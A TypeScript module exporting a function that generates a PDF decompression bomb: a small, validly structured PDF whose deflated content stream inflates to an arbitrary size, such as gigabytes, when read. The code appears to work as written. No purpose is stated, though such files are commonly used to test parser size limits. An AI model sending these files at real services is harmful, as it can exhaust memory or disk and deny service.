/*
 * Builds a small PDF whose page content expands to a chosen size when read. The content is
 * deflated first, because its compressed length goes into the stream object's header; then the
 * objects are laid out one after another while their byte offsets are noted for the
 * cross-reference table at the end.
 */
import { createDeflate } from 'node:zlib';

/**
 * A one-page PDF whose content stream shows `text` and then inflates to
 * `inflatedBytes` of spaces: a few kilobytes per megabyte it inflates to,
 * compressed as it is made, so even gigabytes never sit in memory here.
 */
export async function pdfBomb(inflatedBytes: number, text = 'Hello bomb'): Promise<Buffer> {
  const head = Buffer.from(`BT /F1 24 Tf 72 720 Td (${text}) Tj ET\n`);
  const deflate = createDeflate({ level: 9 });
  const out: Buffer[] = [];
  deflate.on('data', (c: Buffer) => out.push(c));
  const done = new Promise((resolve, reject) => deflate.on('end', resolve).on('error', reject));
  deflate.write(head);
  const chunk = Buffer.alloc(1 << 20, 0x20);
  // The default head is 42 bytes, so 3 MiB asks for 3,145,686 spaces: two full chunks and a last
  // one of 1,048,534.
  for (let left = inflatedBytes - head.length; left > 0; left -= chunk.length) {
    const more = deflate.write(left >= chunk.length ? chunk : chunk.subarray(0, left));
    // Waiting for drain keeps unprocessed chunks from piling up in the stream's buffer.
    if (!more) await new Promise((r) => deflate.once('drain', r));
  }
  deflate.end();
  await done;
  const content = Buffer.concat(out);

  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >>',
    null,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
  ];
  const parts: Buffer[] = [Buffer.from('%PDF-1.4\n')];
  const offsets: number[] = [];
  let at = parts[0].length;
  const push = (b: Buffer) => {
    parts.push(b);
    at += b.length;
  };
  objects.forEach((body, i) => {
    offsets.push(at);
    if (body !== null) push(Buffer.from(`${i + 1} 0 obj\n${body}\nendobj\n`));
    else {
      push(Buffer.from(`${i + 1} 0 obj\n<< /Length ${content.length} /Filter /FlateDecode >>\nstream\n`));
      push(content);
      push(Buffer.from('\nendstream\nendobj\n'));
    }
  });
  const xref = at;
  // Each row must be exactly 20 bytes, hence the ten padded digits and the space before the
  // newline.
  const rows = offsets.map((o) => `${String(o).padStart(10, '0')} 00000 n \n`).join('');
  push(
    Buffer.from(
      `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n${rows}trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`,
    ),
  );
  return Buffer.concat(parts);
}
